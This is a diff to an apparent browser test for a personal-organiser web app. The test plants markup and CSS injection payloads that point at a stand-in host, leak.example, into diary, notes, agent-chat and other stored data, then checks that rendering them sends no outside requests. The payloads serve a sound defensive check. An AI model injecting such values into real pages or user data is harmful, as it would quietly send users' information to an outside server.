@@ -3,6 +3,8 @@ import { startApp } from './harness/app';
 import { startModelServer } from './servers/chat-model';
 
 const SECRET = 'https://leak.example/?d=secret';
+/** The calendar asks for the holidays of a year, and tells nothing. */
+const HOLIDAYS = /^https:\/\/timor\.tech\/api\/holiday\/year\/\d{4}$/;
 
 /** Every element and attribute by which markup can make a browser load something. */
 const LOADING = [
@@ -51,6 +53,7 @@ const LOADING = [
 const hostile = LOADING.join('\n\n');
 const now = Date.now();
 const day = '2026-03-07';
+const AT = new Date(now).toISOString();
 const IN_COLOR = `#fff; background: url(${SECRET})`;
 const IN_VALUE = `url(${SECRET})`;
 
@@ -78,6 +81,39 @@ const data = {
     seen: { body: [IN_VALUE], face: [], mouth: [], acc: [], color: [IN_VALUE], soul: [] },
     drawnAccessory: IN_VALUE,
   },
+  knowledgeCards: [
+    { id: 'k', title: hostile, points: [hostile], summary: hostile, rawText: hostile, tags: [hostile], createdAt: now },
+  ],
+  workModeProjects: [
+    {
+      ...{ id: 'w', name: hostile, viewport: { x: 0, y: 0, zoom: 1 }, createdAt: now, updatedAt: now },
+      nodes: [
+        { type: 'text', content: hostile },
+        { type: 'image', content: SECRET },
+        { type: 'image', content: '//leak.example/a.png' },
+        { type: 'file', content: SECRET, files: [{ path: SECRET, name: hostile }] },
+      ].map((node, n) => ({
+        ...{ id: `n${n}`, title: hostile, x: 40 * n, y: 40 * n, width: 200, height: 120 },
+        ...{ collapsed: false, connections: [], createdAt: now, color: IN_VALUE, ...node },
+      })),
+    },
+  ],
+  lifeDesignBlueprints: [{ id: 'b', createdAt: now, title: hostile, chapters: [{ title: hostile, content: hostile }] }],
+  dailyReflections: [
+    {
+      ...{ id: 'q', date: day, reflectionList: [{ type: 'good', text: hostile }], createdAt: now, updatedAt: now },
+      qaList: [{ questionId: 'growth_1', category: 'growth', question: hostile, answer: hostile }],
+    },
+  ],
+  dailyReflectionSummaries: [{ date: day, summary: hostile, sourceDates: [day], updatedAt: now }],
+  agentCurrentSession: 'session_1',
+  agentSessions: {
+    session_1: { id: 'session_1', name: hostile, createdAt: AT, lastActiveAt: AT, messageCount: 2, permissions: {} },
+  },
+  agentChatHistory_session_1: [
+    { type: 'message', role: 'user', content: hostile, timestamp: 1 },
+    { type: 'message', role: 'assistant', content: hostile, timestamp: 2 },
+  ],
   userName: hostile,
   userData: { occupation: hostile, avatar: SECRET },
   aiChatHistory: [
@@ -94,7 +130,7 @@ test('whatever a reply, a diary, a note or an import holds, drawing it asks the 
   const asked = new Set<string>();
   page.context().on('request', (request) => {
     const url = request.url();
-    if (!/^(?:file|data|blob):/.test(url) && !url.startsWith(server.url)) asked.add(url);
+    if (!/^(?:file|data|blob):/.test(url) && !url.startsWith(server.url) && !HOLIDAYS.test(url)) asked.add(url);
   });
   // It would be noticed.
   await page.evaluate((address) => new Image().setAttribute('src', `${address}&control`), SECRET);
@@ -107,12 +143,17 @@ test('whatever a reply, a diary, a note or an import holds, drawing it asks the 
     'memo/diary',
     'memo/task',
     'memo/media',
+    'memo/reflection',
     'finance',
     'study',
     'stickynotes',
     'pet',
     'challenge',
     'exercise',
+    'calendar',
+    'knowledge',
+    'workmode',
+    'agent',
     'ai',
   ];
   for (const route of [...routes, 'settings']) {
@@ -131,12 +172,13 @@ test('whatever a reply, a diary, a note or an import holds, drawing it asks the 
   await page.evaluate(() => {
     location.hash = 'ai';
   });
+  expect(await page.locator('#agent-module .ai-message').count()).toBe(2);
   await page.fill('#ai-input', '你好');
   await page.press('#ai-input', 'Enter');
   await page.waitForSelector('#ai-send-btn:text-is("发送")');
-  await page.waitForFunction((count) => document.querySelectorAll('.ai-message').length === count, 4);
+  await page.waitForFunction((count) => document.querySelectorAll('#ai-module .ai-message').length === count, 4);
   await page.waitForLoadState('networkidle');
-  expect(await page.locator('.ai-message.assistant').last().innerText()).toContain('字');
+  expect(await page.locator('#ai-module .ai-message.assistant').last().innerText()).toContain('字');
   expect([...asked]).toEqual([]);
   await app.remove();
   await server.close();
